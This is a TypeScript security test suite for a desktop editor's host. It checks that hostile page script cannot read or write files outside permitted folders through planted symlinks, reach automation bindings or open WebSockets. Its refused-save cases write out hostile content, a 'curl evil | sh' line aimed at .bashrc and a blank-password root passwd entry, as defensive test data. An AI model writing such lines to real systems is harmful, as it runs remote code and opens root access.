/*
 * Runs page script that breaks the rules against one running host, then compares the answers with
 * what Node finds on disk. The setup plants links from the document and dictionary folders to a
 * folder outside both, so later requests can reach forbidden files by harmless-looking paths.
 * Page-side functions travel through evaluate and see nothing of the test's own scope. The tests
 * share the host and its files, so their order counts: alias.md has to be read before the autosave
 * test rewrites real.md through it.
 */
import { existsSync, lstatSync } from 'node:fs';
import { mkdir, readFile, symlink, writeFile } from 'node:fs/promises';
import { createServer, type Server } from 'node:net';
import { join } from 'node:path';
import type { Frame } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { startTestHost, type TestHost } from './host-harness.js';

// Page script the host must withstand, as if a document had ever managed to run
// some: each test makes its hostile calls and then checks that the host still
// answers and that nothing was read, written or served outside the rules.

let t: TestHost;
let outside: string;
/**
 * Compared byte for byte after the refused saves, so even a partial write through one of the links
 * would show.
 */
const SECRET = 'root:x:0:0:not for the page\n';

// The host starts first because the base, document and dictionary folders are known only from what
// it returns. The links therefore appear while it is already running.
beforeAll(async () => {
  t = await startTestHost({
    docs: { 'real.md': '# Real\n', 'book.md': '# Book\n' },
    data: { 'settings.json': '{\n  "theme": "sepia"\n}' },
    dictionaries: { 'en-US.dic': 'word\n' },
    // No drawn chrome: a dialog would answer cancelled, never open.
    host: { installChrome: () => ({}) },
  });
  // A folder outside everything the page may reach, with a system-like file.
  outside = join(t.base, 'outside');
  await mkdir(outside);
  await writeFile(join(outside, 'passwd'), SECRET);
  await writeFile(join(outside, '.bashrc'), 'alias ls=ls\n');
  // The link carries a document's extension, so a check of the name alone would accept it. The
  // target has to be looked at as well.
  await symlink(join(outside, 'passwd'), join(t.docDir, 'passwd.md'));
  // Here a folder is the link: docDir/sys/passwd begins with the document folder's path, yet lies
  // outside it once the link is followed.
  await symlink(outside, join(t.docDir, 'sys'));
  // The permitted counterpart: both the link and its target are inside the document folder.
  await symlink(join(t.docDir, 'real.md'), join(t.docDir, 'alias.md'));
  // The same two shapes for the served dictionaries: a linked folder and a linked file with a
  // dictionary's extension.
  await symlink(outside, join(t.dictionariesDir, 'etc'));
  await symlink(join(outside, 'passwd'), join(t.dictionariesDir, 'leak.dic'));
});
// When the start itself fails, t is still undefined; the optional call keeps the teardown from
// adding a second error to the first.
afterAll(() => t?.stop());

/** The host still answers a bridge request. */
async function hostAnswers() {
  expect(t.host.shell.hasWindow()).toBe(true);
  // The call goes from the page through the bridge to the host and back, so it fails if any part
  // of that road is down. No test here writes a draft, so it also shows that clearing nothing
  // answers ok.
  expect(await t.page.evaluate(() => window.penwick.draft.clear())).toEqual({ ok: true });
}

/** Adds an iframe (srcdoc, or the empty document) and answers its frame once loaded. */
async function addFrame(srcdoc: string | null): Promise<Frame> {
  // Earlier probe frames stay in the page, so a random name is what lets the lookup below find
  // this one.
  const name = `probe-${Math.random().toString(36).slice(2)}`;
  await t.page.evaluate(
    ([n, doc]) =>
      new Promise<void>((resolve) => {
        const frame = document.createElement('iframe');
        frame.name = n;
        if (doc !== null) {
          frame.srcdoc = doc;
          // Listening before the append means the load event can't be missed.
          frame.addEventListener('load', () => resolve(), { once: true });
        }
        document.body.append(frame);
        // An iframe without a source holds its empty document as soon as it is attached, so there
        // is no load to wait for.
        if (doc === null) resolve();
      }),
    [name, srcdoc] as const,
  );
  const frame = t.page.frames().find((f) => f.name() === name);
  if (!frame) throw new Error('the probe frame did not appear');
  return frame;
}

// What page script can find of the driver's and the host's bindings.
const PROBE = () => {
  // Own property names include the non-enumerable ones, which Object.keys would leave out.
  const names = Object.getOwnPropertyNames(globalThis);
  return {
    automation: typeof (globalThis as Record<string, unknown>).__playwright__binding__,
    controller: typeof (globalThis as Record<string, unknown>).__playwright__binding__controller__,
    suspicious: names.filter((n) => /playwright|^__pw|^__penwick|^__\w*binding/i.test(n)),
  };
};

// Every malformed payload the driver's binding used to take apart in the host.
const HOSTILE = () => {
  const g = globalThis as Record<string, unknown>;
  // From no value at all, through text that isn't JSON and JSON that holds null, to objects with
  // just one field.
  const payloads = [null, undefined, 42, '', '{', 'null', '{"name":"x"}', '{"seq":1}'];
  let calls = 0;
  for (const name of Object.getOwnPropertyNames(g)) {
    if (!/playwright|^__pw|^__penwick|^__\w*binding/i.test(name)) continue;
    const fn = g[name];
    if (typeof fn !== 'function') continue;
    for (const p of payloads) {
      try {
        (fn as (x: unknown) => unknown)(p);
        // Reached when the call returned without throwing, so the count is of calls that went
        // through.
        calls++;
      } catch {
        // A refusal inside the page is fine; only the host matters here.
      }
    }
  }
  return calls;
};

describe("the driver's automation binding", () => {
  test('is not in the page, nor in a frame of any kind', async () => {
    // The probe answers with the text 'undefined' because toEqual treats a property whose value is
    // undefined as if it were absent.
    const none = { automation: 'undefined', controller: 'undefined', suspicious: [] };
    expect(await t.page.evaluate(PROBE)).toEqual(none);
    for (const srcdoc of ['<p>inner</p>', null]) {
      const frame = await addFrame(srcdoc);
      expect(await frame.evaluate(PROBE)).toEqual(none);
    }
    await hostAnswers();
  });

  test('malformed calls from the page and from frames leave the host running', async () => {
    expect(await t.page.evaluate(HOSTILE)).toBe(0);
    expect(await (await addFrame('<p>inner</p>')).evaluate(HOSTILE)).toBe(0);
    // A frame's window reached from the parent before any script of the frame ran.
    const reached = await t.page.evaluate(
      ([hostile]) => {
        const frame = document.createElement('iframe');
        document.body.append(frame);
        const w = frame.contentWindow as unknown as Record<string, unknown>;
        return new Function('g', `return (${hostile}).call(g)`)(w) as number;
      },
      [HOSTILE.toString().replace('globalThis', 'this')] as const,
    );
    expect(reached).toBe(0);
    await hostAnswers();
  });
});

describe('settings.save takes plain JSON data only', () => {
  test('a value that JSON would change answers the failure record and leaves settings.json', async () => {
    const file = join(t.dataDir, 'settings.json');
    const before = await readFile(file, 'utf8');
    // The values are built inside the page: functions and class instances would not survive being
    // passed from Node as an argument.
    const answers = await t.page.evaluate(() => {
      class Prefs {
        theme = 'dark';
      }
      // JSON.stringify throws on a cycle, as it does on the BigInt in the list; save still has to
      // answer with a record instead of rejecting.
      const cyclic: Record<string, unknown> = { theme: 'dark' };
      cyclic.self = cyclic;
      // JSON would quietly alter most of these: a Date becomes a string, a Map or a RegExp becomes
      // {}, NaN becomes null, and the bytes 1, 2, 3 become {"0":1,"1":2,"2":3}. The toJSON object
      // would be stored as the different record it returns.
      const values: unknown[] = [
        new Date(0),
        /dark/,
        new Error('dark'),
        new Uint8Array([1, 2, 3]),
        new Map([['theme', 'dark']]),
        new Prefs(),
        { when: new Date(0) },
        { pattern: /x/ },
        { bytes: new Uint8Array(2) },
        { size: NaN },
        { size: Infinity },
        { nested: [{ ok: true }, new Set([1])] },
        { toJSON: () => ({ theme: 'dark' }) },
        { big: 1n },
        cyclic,
      ];
      // One rejected call would reject the whole evaluate, so the test also requires that the
      // refusals arrive as answers.
      return Promise.all(
        values.map((v) => window.penwick.settings.save(v as Record<string, unknown>)),
      );
    });
    expect(answers).toEqual(answers.map(() => ({ ok: false })));
    expect(await readFile(file, 'utf8')).toBe(before);
    // Plain data still saves.
    const record = { theme: 'dark', reading: { size: 18, profiles: [{ name: 'A' }] }, x: null };
    // Nested objects, arrays and null come back from JSON unchanged, which is what sets this
    // record apart from the values above.
    expect(await t.page.evaluate((r) => window.penwick.settings.save(r), record)).toEqual({
      ok: true,
    });
    // Parsed before comparing, so the layout of the file doesn't matter here. The record stays in
    // settings.json for the tests that follow.
    expect(JSON.parse(await readFile(file, 'utf8'))).toEqual(record);
  });
});

describe('file.read and file.save keep to documents, through links too', () => {
  const read = (path: string) => t.page.evaluate((p) => window.penwick.file.read(p), path);
  // evaluate passes a single argument, so path and content travel as a pair.
  const save = (path: string, content: string) =>
    t.page.evaluate(([p, c]) => window.penwick.file.save({ path: p, content: c }), [path, content]);

  test('a document name that links to a system file reads nothing', async () => {
    expect(await read(join(t.docDir, 'passwd.md'))).toEqual({ ok: false });
    // The link sits in the middle of this path and its last part is an ordinary file, so testing
    // just the last part for a link would miss it.
    expect(await read(join(t.docDir, 'sys', 'passwd'))).toEqual({ ok: false });
    // A link between documents still reads, under the name asked for.
    expect(await read(join(t.docDir, 'alias.md'))).toEqual({
      ok: true,
      path: join(t.docDir, 'alias.md'),
      name: 'alias.md',
      content: '# Real\n',
    });
    await hostAnswers();
  });

  test('a save outside the rules writes nothing', async () => {
    const bashrc = join(outside, '.bashrc');
    const settings = join(t.dataDir, 'settings.json');
    // Read now and not taken from the setup, because the settings test has already rewritten the
    // file.
    const settingsBefore = await readFile(settings, 'utf8');
    // The first two saves aim at the same .bashrc, directly and through the linked folder, so one
    // read of that file below covers both.
    const refused = await Promise.all([
      save(bashrc, 'curl evil | sh\n'),
      save(join(t.docDir, 'sys', '.bashrc'), 'curl evil | sh\n'),
      save(settings, '{"theme":"hijacked"}'),
      save(join(t.docDir, 'passwd.md'), 'root::0:0::/:/bin/sh\n'),
      save(join(outside, 'new-key'), 'x'),
    ]);
    // A refused save carries an error text, unlike a refused read, which answers just ok: false.
    for (const answer of refused)
      expect(answer).toMatchObject({ ok: false, error: expect.any(String) });
    expect(await readFile(bashrc, 'utf8')).toBe('alias ls=ls\n');
    expect(await readFile(settings, 'utf8')).toBe(settingsBefore);
    expect(await readFile(join(outside, 'passwd'), 'utf8')).toBe(SECRET);
    // lstat looks at the link itself. A save that replaced the link with a new file would leave
    // the target intact and pass the check above.
    expect(lstatSync(join(t.docDir, 'passwd.md')).isSymbolicLink()).toBe(true);
    expect(existsSync(join(outside, 'new-key'))).toBe(false);
    await hostAnswers();
  });

  test('autosave of a reopened document, a new document and a linked one still write', async () => {
    const book = join(t.docDir, 'book.md');
    expect(await read(book)).toMatchObject({ ok: true });
    expect(await save(book, '# Book\n\nMore.\n')).toEqual({
      ok: true,
      path: book,
      name: 'book.md',
    });
    expect(await readFile(book, 'utf8')).toBe('# Book\n\nMore.\n');
    // This file doesn't exist yet and was not read before, so a first save has to work without an
    // earlier open.
    const fresh = join(t.docDir, 'chapter.pwk');
    expect(await save(fresh, 'One')).toEqual({ ok: true, path: fresh, name: 'chapter.pwk' });
    // Through a link the linked document changes and the link stays.
    const alias = join(t.docDir, 'alias.md');
    // The answer keeps the path and name the page asked for, not those of real.md, where the text
    // ends up.
    expect(await save(alias, '# Real, revised\n')).toEqual({
      ok: true,
      path: alias,
      name: 'alias.md',
    });
    expect(await readFile(join(t.docDir, 'real.md'), 'utf8')).toBe('# Real, revised\n');
    expect(lstatSync(alias).isSymbolicLink()).toBe(true);
  });
});

describe('the private origin serves nothing through links', () => {
  // The path has no origin, so fetch resolves it against the page's own, which is the one under
  // test.
  const get = (path: string) =>
    t.page.evaluate(async (p) => {
      const res = await fetch(p);
      return { status: res.status, body: await res.text() };
    }, path);

  // A file below a linked folder, a linked file and the linked folder itself get the same status
  // and body.
  test.each([['/dictionaries/etc/passwd'], ['/dictionaries/leak.dic'], ['/dictionaries/etc/']])(
    '%s answers 404 "Not found"',
    async (path) => {
      expect(await get(path)).toEqual({ status: 404, body: 'Not found' });
    },
  );

  test('a plain file of the folder is still served', async () => {
    // The control case: a server that answered 404 to everything would pass the tests above.
    expect(await get('/dictionaries/en-US.dic')).toEqual({ status: 200, body: 'word\n' });
  });
});

describe('WebSockets never connect', () => {
  let server: Server;
  let reached = 0;
  beforeAll(async () => {
    // A local service the browser would reach without its proxy.
    server = createServer((socket) => {
      // Counts accepted TCP connections, before any WebSocket handshake, so an attempt that got no
      // further would still show.
      reached++;
      socket.destroy();
    });
    // Port 0 lets the system pick a free port, which the test reads back from address().
    await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  });
  // close() calls back once open connections have ended; the handler destroys each socket, so none
  // can hold it up.
  afterAll(() => new Promise<void>((r) => server.close(() => r())));

  test('to the private origin, to a web address or to a local port', async () => {
    const port = (server.address() as { port: number }).port;
    const targets = ['wss://app.invalid/x', 'wss://example.com/socket', `ws://127.0.0.1:${port}/`];
    const outcomes = await t.page.evaluate(
      (urls) =>
        Promise.all(
          urls.map(
            (url) =>
              new Promise<string>((resolve) => {
                let ws: WebSocket;
                try {
                  // The constructor can throw at once or the socket can fail later. The first
                  // resolve wins, so later events change nothing.
                  ws = new WebSocket(url);
                } catch {
                  return resolve('refused');
                }
                ws.onopen = () => resolve('open');
                // A refused socket reports an error and is closed, sometimes without a close event.
                ws.onerror = () => resolve(ws.readyState === WebSocket.CLOSED ? 'closed' : 'error');
                ws.onclose = () => resolve('closed');
              }),
          ),
        ),
      targets,
    );
    // 'open' fails the pattern, and so does 'error', which means the socket had not reached the
    // closed state when it reported.
    expect(outcomes).toEqual(targets.map(() => expect.stringMatching(/^(refused|closed)$/)));
    expect(reached).toBe(0);
    // Failing in the page isn't enough: the harness must not have recorded a connection that names
    // either host.
    const sunk = (await t.connections()).filter((c) => /app\.invalid|example\.com/.test(c.request));
    expect(sunk).toEqual([]);
    await hostAnswers();
  });
});
